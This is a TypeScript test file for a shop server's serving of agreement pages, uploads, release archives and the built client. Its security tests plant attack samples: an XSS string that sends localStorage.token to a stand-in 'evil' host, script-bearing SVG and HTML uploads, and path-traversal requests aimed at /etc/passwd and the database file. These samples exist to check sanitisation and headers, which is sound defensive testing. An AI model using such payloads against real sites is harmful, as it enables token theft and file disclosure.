/*
 * Tests what the server hands out besides the shop's own data: agreement texts and pages, stored
 * uploads, release information and archives, and the built client. Requests go either through the
 * API helper or through `inject`, which lets a test see status, headers and raw bytes without a
 * network port. Each group builds its own server per dialect, except the archive packer, which is
 * tested on a plain folder. Tests in a group share that server's database and files, so some of
 * them rely on what earlier ones left, above all in the release group.
 */
import fs from 'node:fs';
import os from 'node:os';
import path from 'node:path';
import zlib from 'node:zlib';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import { dialects, makeServer, type TestServer } from './helpers';
import { registerRelease, withdrawRelease } from '../src/domain/releases';
import { releasesDir } from '../src/http/static';
import { packClient, sha256Hex } from '../src/releaseArchive';

describe.each(dialects())('site texts and release ($name)', (d) => {
  let s: TestServer;
  beforeAll(async () => {
    // The trailing slash is deliberate input: the addresses expected below have a single slash
    // after the host.
    s = await makeServer(d, { config: { publicUrl: 'https://shop.example.com/' } });
  });
  afterAll(async () => {
    await s?.close();
  });

  it('hands out both agreements as rich texts from the database', async () => {
    await s.db.updateTable('site_texts').set({ value: '<p>新协议</p>' }).where('key', '=', 'service_agreement').execute();
    const r = await s.call('index/agreement');
    expect(r.state).toBe(1);
    expect(r.data.service_agreement).toBe('<p>新协议</p>');
    expect(r.data.privacy_agreement).toContain('隐私政策');
  });

  it('answers about_us with status and without state', async () => {
    const r = await s.call('index/about_us', { token: '' });
    // toEqual also fails on an additional key, so this proves that the reply carries `status` and
    // no `state`.
    expect(r).toEqual({
      status: 1,
      msg: '操作成功',
      data: { company_name: expect.any(String), kf_phone: expect.any(String), kf_whchat: expect.any(String) },
    });
    expect(r.data.company_name).not.toBe('');
  });

  it('hands out agreement page addresses that serve the same texts', async () => {
    const r = await s.call('AppLogin/wordtext');
    expect(r.data).toEqual({
      store_logo: 'https://shop.example.com/uploads/brand/logo.svg',
      xieyi_url: 'https://shop.example.com/site/agreement/service',
      yinsi_url: 'https://shop.example.com/site/agreement/privacy',
    });
    const texts = (await s.call('index/agreement')).data;
    for (const [url, text] of [
      [r.data.xieyi_url, texts.service_agreement],
      [r.data.yinsi_url, texts.privacy_agreement],
    ]) {
      // inject needs only the path, so the public host is cut off the address before asking this
      // server.
      const page = await s.app.inject({ method: 'GET', url: new URL(url).pathname });
      expect(page.statusCode).toBe(200);
      expect(page.headers['content-type']).toMatch(/^text\/html/);
      expect(page.body).toContain(text);
    }
    const logo = await s.app.inject({ method: 'GET', url: '/uploads/brand/logo.svg' });
    expect(logo.statusCode).toBe(200);
    expect((await s.app.inject({ method: 'GET', url: '/site/agreement/other' })).statusCode).toBe(404);
    // 'constructor' is a name every plain object inherits; a bare lookup by page name would find
    // something there and not answer 404.
    expect((await s.app.inject({ method: 'GET', url: '/site/agreement/constructor' })).statusCode).toBe(404);
  });

  it('sanitises stored rich text and serves the agreement pages with a strict CSP and nosniff', async () => {
    // One sample for each way script gets into markup: an event handler, a script element, a
    // failing image, a javascript: link and a frame. It is written straight to the table, so the
    // cleaning has to happen on the way out.
    const planted = '<p onclick="steal()">条款</p><script>fetch("//evil/"+localStorage.token)</script><img src="x" onerror="steal()"><a href="javascript:steal()">链接</a><iframe src="//evil"></iframe>';
    await s.db.updateTable('site_texts').set({ value: planted }).where('key', '=', 'privacy_agreement').execute();
    const text = (await s.call('index/agreement')).data.privacy_agreement as string;
    const page = await s.app.inject({ method: 'GET', url: '/site/agreement/privacy' });
    // The API text and the page are both checked, since a client may render either. The harmless
    // paragraph has to survive without its handler.
    for (const html of [text, page.body]) {
      expect(html).toContain('<p>条款</p>');
      expect(html).not.toMatch(/<script|onclick|onerror|javascript:|<iframe/i);
    }
    const csp = String(page.headers['content-security-policy']);
    expect(csp).toContain("default-src 'none'");
    // With no script-src, browsers fall back to default-src 'none', so scripts stay blocked.
    // frame-ancestors has no such fallback and has to be named by itself.
    expect(csp).not.toMatch(/script-src/);
    expect(csp).toContain("frame-ancestors 'self'");
    expect(page.headers['x-content-type-options']).toBe('nosniff');
  });

  it('serves stored files unsniffed and script-free; foreign SVGs and other files as downloads', async () => {
    // Planted straight in the data folder, past any upload checks, so that only the way files are
    // served is tested.
    const dir = path.join(s.config.dataDir, 'uploads', 'avatars');
    fs.mkdirSync(dir, { recursive: true });
    fs.writeFileSync(path.join(dir, 'planted.svg'), '<svg xmlns="http://www.w3.org/2000/svg"><script>alert(localStorage.token)</script></svg>');
    fs.writeFileSync(path.join(dir, 'planted.html'), '<script>alert(1)</script>');
    // The flag says whether a download is expected. The file type alone does not decide it: the
    // seeded demo avatar is an SVG in the same folder as the planted one and is still shown
    // inline.
    const cases = [
      ['/uploads/avatars/planted.svg', true],
      ['/uploads/avatars/planted.html', true],
      ['/uploads/brand/logo.svg', false],
      ['/uploads/avatars/demo-1.svg', false],
    ] as const;
    for (const [url, download] of cases) {
      const res = await s.app.inject({ method: 'GET', url });
      expect(res.statusCode, url).toBe(200);
      expect(res.headers['x-content-type-options'], url).toBe('nosniff');
      // The pattern wants `sandbox` after default-src, so the order of the directives matters to
      // this test.
      expect(String(res.headers['content-security-policy']), url).toMatch(/default-src 'none'.*sandbox/);
      if (download) expect(String(res.headers['content-disposition']), url).toMatch(/^attachment/);
      else expect(res.headers['content-disposition'], url).toBeUndefined();
    }
  });

  it('describes the release from the settings', async () => {
    expect((await s.call('index/version')).data).toEqual({ an: { version: '1.0.0', wget: '', method: 'false', des: '', sha256: '' } });
    // The release settings belong to a server's config, so other values take a second server. The
    // finally closes it even when the comparison fails.
    const other = await makeServer(d, {
      config: { release: { version: '1.0.1', wget: 'https://dl.example.com/tavimo.wgt', method: 'true', des: '修复问题' } },
    });
    try {
      expect((await other.call('index/version', {})).data.an).toEqual({
        version: '1.0.1', wget: 'https://dl.example.com/tavimo.wgt', method: 'true', des: '修复问题', sha256: '',
      });
    } finally {
      await other.close();
    }
  });
});

describe.each(dialects())('registered releases ($name)', (d) => {
  let s: TestServer;
  // Repeats one hex digit to the 64 characters of a SHA-256 in hex, so digest('b') tells at a
  // glance which release was answered.
  const digest = (c: string) => c.repeat(64);
  // A valid registration that the tests vary by spreading changes over it; the file name follows
  // the version.
  const input = (version: string, sha = 'a') => ({ version, file: `tavimo-${version}.wgt`, sha256: digest(sha), size: 10, method: 'false', des: '' });
  beforeAll(async () => {
    s = await makeServer(d, { config: { publicUrl: 'https://shop.example.com/', release: { version: '1.0.0', wget: 'https://dl.example.com/app.apk', method: 'false', des: '' } } });
  });
  afterAll(async () => {
    await s?.close();
  });

  it('answers the newest release not withdrawn, over the settings; withdrawing goes back one, then to the settings', async () => {
    await registerRelease(s.db, input('1.0.1', 'a'));
    await registerRelease(s.db, { ...input('1.0.2', 'b'), method: 'true', des: '两个问题' });
    // A client two releases behind gets the newest archive, the whole client, in one step.
    expect((await s.call('index/version')).data.an).toEqual({
      version: '1.0.2', wget: 'https://shop.example.com/releases/tavimo-1.0.2.wgt', method: 'true', des: '两个问题', sha256: digest('b'),
    });
    // The first withdrawal reports true and a repeat false, so a caller can tell whether anything
    // changed. The answers then step from 1.0.2 to 1.0.1 and, with both withdrawn, to the release
    // in the settings, whose digest is empty.
    expect(await withdrawRelease(s.db, '1.0.2')).toBe(true);
    expect(await withdrawRelease(s.db, '1.0.2')).toBe(false);
    expect((await s.call('index/version')).data.an).toMatchObject({ version: '1.0.1', sha256: digest('a') });
    await withdrawRelease(s.db, '1.0.1');
    expect((await s.call('index/version')).data.an).toEqual({ version: '1.0.0', wget: 'https://dl.example.com/app.apk', method: 'false', des: '', sha256: '' });
  });

  // Each row spoils one field of an input that is otherwise the same. The first row relies on the
  // test above having registered and withdrawn 1.0.1. As text '1.0.10' sorts before the known
  // '1.0.2', because '1' comes before '2' at the fifth character, so it is refused although its
  // number is higher.
  it.each<[string, Partial<ReturnType<typeof input>>]>([
    ['a known version, even withdrawn', { version: '1.0.1' }],
    ['a version with a space', { version: '1.0 .3' }],
    ['a version clients would read as older (text order)', { version: '1.0.10' }],
    ['an over-long version', { version: '1'.repeat(33) }],
    ['a digest that is not hex', { sha256: 'Z'.repeat(64) }],
    ['a file outside the folder', { file: '../x.wgt' }],
    ['a method other than the two texts', { method: 'yes' }],
    ['an over-long description', { des: '长'.repeat(1001) }],
  ])('refuses to register %s', async (_name, change) => {
    await expect(registerRelease(s.db, { ...input('1.0.9'), ...change })).rejects.toThrow();
  });

  it('serves an archive file as it was stored, and nothing beside it', async () => {
    const dir = releasesDir(s.config);
    // Written without a registration, and into a folder this test does not create: a file is
    // served because it lies in the releases folder, not because a row names it.
    fs.writeFileSync(path.join(dir, 'tavimo-9.wgt'), Buffer.from([1, 2, 3]));
    const res = await s.app.inject({ method: 'GET', url: '/releases/tavimo-9.wgt' });
    expect(res.statusCode).toBe(200);
    // Compared as raw bytes, since decoding to text could hide a change to a binary file.
    expect(res.rawPayload).toEqual(Buffer.from([1, 2, 3]));
    expect(res.headers['cache-control']).toBe('public, max-age=31536000, immutable');
    expect((await s.app.inject({ method: 'GET', url: '/releases/../tavimo.sqlite' })).statusCode).toBe(404);
  });
});

describe('client archive', () => {
  it('packs every file of a build but compressed copies, build notes and the worker, with a stable digest', () => {
    const dir = fs.mkdtempSync(path.join(os.tmpdir(), 'tavimo-pack-'));
    // One file per rule: a page, a script, its .br copy, a build note under .vite, the worker
    // sw.js and an image in another folder. Only the page, the plain script and the image may end
    // up in the archive.
    for (const [f, text] of Object.entries({ 'index.html': '<p>', 'assets/a-1.js': 'x', 'assets/a-1.js.br': 'z', '.vite/manifest.json': '{}', 'sw.js': 'w', 'static/p.png': 'p' })) {
      fs.mkdirSync(path.dirname(path.join(dir, f)), { recursive: true });
      fs.writeFileSync(path.join(dir, f), text);
    }
    const packed = packClient(dir, '1.0.1');
    const archive = JSON.parse(zlib.gunzipSync(packed).toString('utf8'));
    expect(archive.format).toBe('tavimo-wgt/1');
    expect(archive.version).toBe('1.0.1');
    // The array comparison checks order too. The paths come sorted, not in the order the files
    // were written above.
    expect(Object.keys(archive.files)).toEqual(['assets/a-1.js', 'index.html', 'static/p.png']);
    expect(archive.files['assets/a-1.js']).toEqual({ type: 'text/javascript; charset=utf-8', data: Buffer.from('x').toString('base64') });
    // Packing the same folder again has to give the same bytes. A time stamp in the gzip header or
    // an order taken from the file system would change the digest.
    expect(sha256Hex(packClient(dir, '1.0.1'))).toBe(sha256Hex(packed));
    fs.rmSync(dir, { recursive: true, force: true });
  });
});

describe.each(dialects())('built client ($name)', (d) => {
  let s: TestServer;
  // Made while the tests are being collected, so each dialect has its own folder and no two
  // servers share one.
  const clientDir = fs.mkdtempSync(path.join(os.tmpdir(), 'tavimo-client-'));
  // 4000 equal characters shrink to a small fraction, which leaves the length comparison below a
  // wide margin.
  const script = `console.log(${JSON.stringify('x'.repeat(4000))});`;
  beforeAll(async () => {
    fs.mkdirSync(path.join(clientDir, 'assets'));
    fs.writeFileSync(path.join(clientDir, 'index.html'), '<!doctype html><div id="app"></div>');
    fs.writeFileSync(path.join(clientDir, 'assets', 'main-abc123.js'), script);
    fs.writeFileSync(path.join(clientDir, 'favicon.ico'), 'icon');
    s = await makeServer(d, { config: { clientDir } });
  });
  afterAll(async () => {
    await s?.close();
    fs.rmSync(clientDir, { recursive: true, force: true });
  });

  it('serves hashed assets for a year, compressed', async () => {
    // No .br file exists at this point, so the gzip body has to come from compression by the
    // server.
    const res = await s.app.inject({ method: 'GET', url: '/assets/main-abc123.js', headers: { 'accept-encoding': 'gzip' } });
    expect(res.statusCode).toBe(200);
    expect(res.headers['cache-control']).toContain('immutable');
    expect(res.headers['content-encoding']).toBe('gzip');
    expect(res.rawPayload.length).toBeLessThan(script.length);
  });

  it("sends the build's brotli copy to browsers that take it, the plain file to others", async () => {
    // Written after the server has started, so the copy has to be picked up without a restart.
    const br = path.join(clientDir, 'assets', 'main-abc123.js.br');
    fs.writeFileSync(br, zlib.brotliCompressSync(script));
    try {
      const res = await s.app.inject({ method: 'GET', url: '/assets/main-abc123.js', headers: { 'accept-encoding': 'gzip, deflate, br' } });
      expect(res.headers['content-encoding']).toBe('br');
      expect(res.headers['content-type']).toContain('javascript');
      expect(res.headers['cache-control']).toContain('immutable');
      // Both variants live at one address; without Vary a shared cache could give the brotli bytes
      // to a browser that cannot read them.
      expect(res.headers.vary).toContain('accept-encoding');
      expect(zlib.brotliDecompressSync(res.rawPayload).toString()).toBe(script);
      const plain = await s.app.inject({ method: 'GET', url: '/assets/main-abc123.js', headers: { 'accept-encoding': 'identity' } });
      expect(plain.headers['content-encoding']).toBeUndefined();
      expect(plain.body).toBe(script);
    } finally {
      // Puts the folder back as beforeAll made it, also after a failure, for the tests that
      // follow.
      fs.rmSync(br);
    }
  });

  it.each(['/', '/pagesC/auth/login/login', '/pages/index/index?x=1'])('answers the deep link %s with index.html, revalidated', async (url) => {
    const res = await s.app.inject({ method: 'GET', url });
    expect(res.statusCode).toBe(200);
    expect(res.body).toContain('<div id="app">');
    // no-cache lets a browser keep the page but makes it ask again before use. The page names the
    // hashed assets, so a stale one would point at an old build.
    expect(res.headers['cache-control']).toBe('no-cache');
    // Shown, not downloaded: the stored files' headers stay with the stored files.
    expect(res.headers['content-disposition']).toBeUndefined();
  });

  it('keeps other files revalidated and missing uploads missing', async () => {
    const icon = await s.app.inject({ method: 'GET', url: '/favicon.ico' });
    expect(icon.body).toBe('icon');
    expect(icon.headers['cache-control']).toBe('no-cache');
    expect((await s.app.inject({ method: 'GET', url: '/uploads/nothing.png' })).statusCode).toBe(404);
    // %2f hides the slashes from path clean-up done before decoding. The test looks at the body
    // only and leaves the status open; 'root:' is how a Unix passwd file usually starts.
    expect((await s.app.inject({ method: 'GET', url: '/uploads/..%2f..%2f..%2fetc%2fpasswd' })).body).not.toContain('root:');
    expect((await s.call('no/such')).msg).toBe('接口不存在');
  });
});
